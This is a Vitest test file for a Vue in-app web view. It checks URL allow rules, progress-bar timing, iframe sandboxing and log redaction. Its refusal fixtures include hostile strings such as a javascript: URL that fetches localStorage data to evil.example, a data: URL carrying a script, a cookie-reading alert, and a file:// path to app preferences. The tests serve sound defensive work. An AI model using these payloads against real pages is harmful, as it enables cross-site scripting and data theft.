/*
 * Checks which addresses the in-app web view accepts, how the controller drives its progress bar,
 * and what the page renders. The controller tests build the controller by hand and use init() and
 * dispose() in place of a mounted page; the component tests mount the page with a url and an app
 * bar. One address rule is exercised through four doors: the plain function, load(),
 * onNavigation() and openWebView(), which must agree. Logger and navigator are spied on, so a
 * refusal is seen as a warning without the query and as a route that is not pushed.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { nextTick } from 'vue'
import { mount } from '@vue/test-utils'
import { Settings } from '@/module_constant/settings'
import { container } from '@/module_core/controller_container'
import WebviewPage from './web_view_page.vue'
import { isNavigationAllowed, WebViewPageController } from './web_view_page_controller'
import { openWebView, webPageUrl, WebPages } from '@/module_util/web_pages'
import { navigator } from '@/module_router/navigator'
import { logger } from '@/platform/logger'

// The container and the clock are shared by all tests here, so both are put back even when a test
// fails halfway; a fake clock left on would stall timers in the next test.
afterEach(() => {
  container.clearAll()
  vi.useRealTimers()
})

/**
 * An address with a path behind the blocked prefix, since the rule compares with startsWith and
 * not for equality.
 */
const blocked = `${Settings.webBlockedPrefix}v_show/id_XMTk2.html`

describe('WebViewPageController', () => {
  it.each([
    ['an agreement page', webPageUrl(WebPages.merchantAgreement), true],
    ['another site', 'https://www.example.com/', true],
    ['the blocked video site', blocked, false],
    ['the blocked site\'s bare address', Settings.webBlockedPrefix, false],
  ])('%s may be opened: %s', (_name, address, allowed) => {
    expect(isNavigationAllowed(address)).toBe(allowed)
    // An empty url keeps the controller idle, so onNavigation() is tried without a page having
    // been loaded first.
    const c = new WebViewPageController('')
    expect(c.onNavigation(address)).toBe(allowed)
  })

  /** Every address whose scheme is not https, each with a secret in its query. */
  const refused = [
    'javascript:fetch("https://evil.example/?t="+localStorage.user)//?token=SECRET',
    'JavaScript:alert(1)?token=SECRET',
    ' javascript:alert(1)?token=SECRET',
    'data:text/html,<script>parent.localStorage</script>?token=SECRET',
    'blob:https://h5.velora.test/0b1c?token=SECRET',
    'file:///data/user/0/prefs.xml?token=SECRET',
    'http://h5.velora.test/#/pages/file/license?token=SECRET',
    'h5.velora.test/#/pages/file/license?token=SECRET',
  ]

  // Each address goes through the start-up load, a direct load() and a followed link. load()
  // returns before it touches src or starts the bar, which is why src stays empty and progress
  // stays at 0.
  it.each(refused)('refuses %j: nothing loads, no link goes there, and the log line holds no query', (address) => {
    const warn = vi.spyOn(logger, 'warn').mockImplementation(() => undefined)
    expect(isNavigationAllowed(address)).toBe(false)
    const c = new WebViewPageController(address)
    c.init()
    expect(c.src).toBe('')
    expect(c.progress.value).toBe(0)
    expect(c.load(address)).toBe(false)
    expect(c.src).toBe('')
    expect(c.onNavigation(address)).toBe(false)
    expect(warn).toHaveBeenCalled()
    // Serialising all recorded calls searches each argument of each warning, so the query cannot
    // slip through in a second argument.
    expect(JSON.stringify(warn.mock.calls)).not.toContain('SECRET')
    c.dispose()
  })

  describe.each([
    ['the phone shell', 'https://localhost/', ['https://localhost/#/tab', 'https://localhost/_capacitor_file_/data/user/0/com.velora.merchant/cache/temp.png', 'https://LOCALHOST:443/index.html']],
    ['the browser build', 'https://m.velora.com/#/tab', ['https://m.velora.com/#/login', 'https://m.velora.com/assets/index.js?token=SECRET']],
  ])("in %s, the app's own origin", (_where, appAddress, own) => {
    // The window type does not declare happy-dom's own handle, hence the cast; setURL changes
    // location without a real navigation.
    const happyDOM = (window as unknown as { happyDOM: { setURL(url: string): void } }).happyDOM
    // Read while the tests are being collected, before a hook has changed the address, so both
    // groups restore the same starting one.
    const before = location.href
    beforeEach(() => happyDOM.setURL(appAddress))
    afterEach(() => happyDOM.setURL(before))

    it.each(own)('is refused: %s', async (address) => {
      const warn = vi.spyOn(logger, 'warn').mockImplementation(() => undefined)
      const push = vi.spyOn(navigator, 'push').mockResolvedValue(undefined)
      expect(isNavigationAllowed(address)).toBe(false)
      const c = new WebViewPageController(address)
      c.init()
      expect(c.src).toBe('')
      // openWebView() has to refuse before it reaches the router; otherwise an empty web page
      // would be put on the stack.
      await openWebView(address, { title: '证照信息' })
      expect(push).not.toHaveBeenCalled()
      expect(JSON.stringify(warn.mock.calls)).not.toContain('SECRET')
      c.dispose()
    })

    it('leaves other sites, and another port of the same host, to the web view', () => {
      expect(isNavigationAllowed(webPageUrl(WebPages.merchantPrivacy))).toBe(true)
      expect(isNavigationAllowed(`${new URL(appAddress).origin}:8443/`)).toBe(true)
    })
  })

  it('opens https links to other sites, queries and all', () => {
    const address = 'https://www.example.com/page?from=app#top'
    const c = new WebViewPageController(address)
    c.init()
    expect(c.src).toBe(address)
    expect(c.onNavigation('https://other.example.org/a?b=1')).toBe(true)
    c.dispose()
  })

  // This address is https and of another site, so it passes the first check and is refused by the
  // prefix comparison; the warning on that branch must drop the query too.
  it('the blocked video site is logged without its query', () => {
    const warn = vi.spyOn(logger, 'warn').mockImplementation(() => undefined)
    const c = new WebViewPageController('')
    expect(c.onNavigation(`${blocked}?token=SECRET`)).toBe(false)
    expect(warn).toHaveBeenCalled()
    expect(JSON.stringify(warn.mock.calls)).not.toContain('SECRET')
  })

  it.each(refused)('openWebView opens no page for %j', async (address) => {
    const warn = vi.spyOn(logger, 'warn').mockImplementation(() => undefined)
    const push = vi.spyOn(navigator, 'push').mockResolvedValue(undefined)
    await openWebView(address, { title: '证照信息' })
    expect(push).not.toHaveBeenCalled()
    expect(JSON.stringify(warn.mock.calls)).not.toContain('SECRET')
  })

  it('openWebView opens the page for an https address', async () => {
    const push = vi.spyOn(navigator, 'push').mockResolvedValue(undefined)
    await openWebView('https://www.example.com/?a=1', { title: '证照信息' })
    expect(push).toHaveBeenCalledTimes(1)
    // The third argument of push carries the options. Matching only part of it leaves room for the
    // app bar passed beside the url.
    expect(push.mock.calls[0][2]).toMatchObject({ props: { url: 'https://www.example.com/?a=1' } })
  })

  // onInit() skips load() for an empty url, so this case ends without a refusal, unlike the
  // addresses above.
  it('an empty address loads nothing', () => {
    const c = new WebViewPageController('')
    c.init()
    expect(c.src).toBe('')
    expect(c.progress.value).toBe(0)
  })

  it('loading moves the progress bar up to the end and stops when the page has loaded', () => {
    // The clock is faked before init(), because that call creates the interval; one created on the
    // real clock would not follow advanceTimersByTime.
    vi.useFakeTimers()
    const c = new WebViewPageController(webPageUrl(WebPages.license))
    c.init()
    expect(c.src).toBe('https://h5.velora.test/#/pages/file/license')
    expect(c.progress.value).toBeCloseTo(0.1)
    // Ten ticks of 200 ms, each closing 15% of the gap to 90: from 10 the bar reaches 90 - 80 ×
    // 0.85^10, about 74, so it lies between 0.5 and 0.9 and cannot finish by itself.
    vi.advanceTimersByTime(2000)
    expect(c.progress.value).toBeGreaterThan(0.5)
    expect(c.progress.value).toBeLessThan(0.9)
    c.onLoaded()
    expect(c.progress.value).toBe(1)
    // Reaching 100 clears the interval. A timer still running would pull the bar back from 100
    // towards 90.
    expect(vi.getTimerCount()).toBe(0)
  })

  // Here the page never reports that it loaded, so dispose() alone must clear the interval.
  it('closing stops the progress', () => {
    vi.useFakeTimers()
    const c = new WebViewPageController(webPageUrl(WebPages.license))
    c.init()
    c.dispose()
    expect(vi.getTimerCount()).toBe(0)
  })
})

describe('WebviewPage', () => {
  it('shows the bar and the page in a frame', () => {
    vi.spyOn(console, 'error').mockImplementation(() => undefined) // happy-dom does not load frames
    const w = mount(WebviewPage, { props: { url: webPageUrl(WebPages.merchantPrivacy), appBar: { title: '隐私政策' } } })
    expect(w.find('.custom-app-bar__title').text()).toBe('隐私政策')
    expect(w.find('iframe').attributes('src')).toBe('https://h5.velora.test/#/pages/file/merchantPrivacy')
    w.unmount()
  })

  it("keeps the framed page in a sandbox: its scripts run, it navigates neither the app's tab nor pop-ups, and it has no clipboard", () => {
    vi.spyOn(console, 'error').mockImplementation(() => undefined)
    const w = mount(WebviewPage, { props: { url: webPageUrl(WebPages.merchantAgreement), appBar: { title: '用户协议' } } })
    const frame = w.find('iframe')
    // The attribute is a list of tokens parted by spaces. A missing one becomes a single empty
    // token, which the filter below would let pass, so its presence is asserted separately.
    const sandbox = (frame.attributes('sandbox') ?? '').split(/\s+/)
    expect(frame.attributes()).toHaveProperty('sandbox')
    expect(sandbox).toContain('allow-scripts')
    // The pattern also catches the longer forms, such as allow-top-navigation-by-user-activation
    // and allow-popups-to-escape-sandbox.
    expect(sandbox.filter((t) => /top-navigation|popups/.test(t))).toEqual([])
    expect(frame.attributes('allow') ?? '').not.toContain('clipboard')
    w.unmount()
  })

  it('lays the loading bar, 3 high, over the top of the page while it loads', async () => {
    vi.spyOn(console, 'error').mockImplementation(() => undefined)
    vi.useFakeTimers()
    const w = mount(WebviewPage, { props: { url: webPageUrl(WebPages.license), appBar: { title: '证照信息' } } })
    // Five ticks take the bar from 10 to about 54, so it is still under way when the page is
    // looked at.
    vi.advanceTimersByTime(1000)
    // Vue writes the change to the DOM in a later microtask, which the faked timers do not hold
    // back.
    await nextTick()
    const bar = w.find('.webview-page__progress .my-linear-progress')
    expect(bar.exists()).toBe(true)
    expect((bar.element as HTMLElement).style.height).toBe('3px')
    expect(w.findComponent({ name: 'van-progress' }).props('strokeWidth')).toBe('3px')
    w.unmount()
  })

  it('a refused address shows the bar over an empty view', () => {
    vi.spyOn(logger, 'warn').mockImplementation(() => undefined)
    const w = mount(WebviewPage, { props: { url: 'javascript:alert(document.cookie)', appBar: { title: '证照信息' } } })
    expect(w.find('.custom-app-bar__title').text()).toBe('证照信息')
    // The frame must be absent altogether, not merely present with an empty src.
    expect(w.find('iframe').exists()).toBe(false)
    w.unmount()
  })

  it('an empty address shows the bar over an empty view', () => {
    const w = mount(WebviewPage, { props: { url: '', appBar: { title: '证照信息' } } })
    expect(w.find('.custom-app-bar__title').text()).toBe('证照信息')
    expect(w.find('iframe').exists()).toBe(false)
    w.unmount()
  })
})
